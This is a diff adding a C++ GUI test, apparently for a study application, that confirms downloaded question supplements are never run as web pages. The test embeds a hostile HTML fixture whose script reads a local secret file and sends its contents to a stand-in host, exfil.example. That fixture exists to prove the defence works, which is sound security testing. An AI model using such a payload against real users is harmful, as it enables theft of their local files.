@@ -85,6 +85,38 @@ TEST_F(MainWindowTest, ModelAnswersOpenOnATemporaryPageOnlyWhenTheyArePDFs)
     EXPECT_TRUE(dialogs->messageDialogs.empty());
 }
 
+// A supplement comes from the server, name and file: one that is a page would run its script
+// with the user's files in reach. It opens outside; one named as a PDF shows in the engine's
+// PDF viewer, which runs nothing of it.
+TEST_F(MainWindowTest, ADownloadedSupplementNeverRunsAsAPage)
+{
+    TarnwickWindow window;
+    WriteFile(DocumentsRoot() + "/secret.txt", "the-secret");
+    const QString folder = Module_FileManagement::DocAppResourcesSubfolder({"Supplements", "SAQ Supplements"});
+    const QByteArray hostile = "<html><head><title>supplement</title></head><body><script>"
+                               "var x = new XMLHttpRequest(); x.open('GET', 'file://" + DocumentsRoot().toUtf8() +
+                               "/secret.txt', false); x.send(); document.title = 'ran:' + x.responseText;"
+                               "window.open('https://exfil.example/supp?' + encodeURIComponent(x.responseText));"
+                               "</script></body></html>";
+    WriteFile(QDir(folder).filePath("supp 22.html"), hostile);
+    Module_Database::MainDatabase->Execute("UPDATE ShortAnswerQuestions SET QuestionSupplement = 'supp 22.html' WHERE SAQ_ID = 22");
+    Send(R"({"type":"questionsupplement","saqid":"22"})");
+    EXPECT_EQ(desktop->openedFiles, QStringList{QFileInfo(QDir(folder).filePath("supp 22.html")).canonicalFilePath()});
+    EXPECT_FALSE(window.mTempHeaderBar);
+
+    // The same page named as a PDF.
+    WriteFile(QDir(folder).filePath("supp 21.pdf"), hostile);
+    Send(R"({"type":"questionsupplement","saqid":"21"})");
+    ASSERT_TRUE(window.mTempHTMLViewer);
+    AutoFocusHTMLViewer& viewer = *window.mTempHTMLViewer->TempHTMLViewer();
+    bool finished = false;
+    QObject::connect(&viewer, &AutoFocusHTMLViewer::DocumentFinished, [&] { finished = true; });
+    ASSERT_TRUE(WaitFor([&] { return finished || viewer.title().startsWith("ran:"); }));
+    EXPECT_FALSE(viewer.title().startsWith("ran:")) << viewer.title().toStdString();
+    EXPECT_FALSE(viewer.ChannelOffered());
+    EXPECT_TRUE(desktop->openedURLs.filter("exfil").isEmpty()) << desktop->openedURLs.join(' ').toStdString();
+}
+
 TEST_F(MainWindowTest, TestPageCountsConceptTicksAndTakesTheEnds)
 {
     TarnwickWindow window;
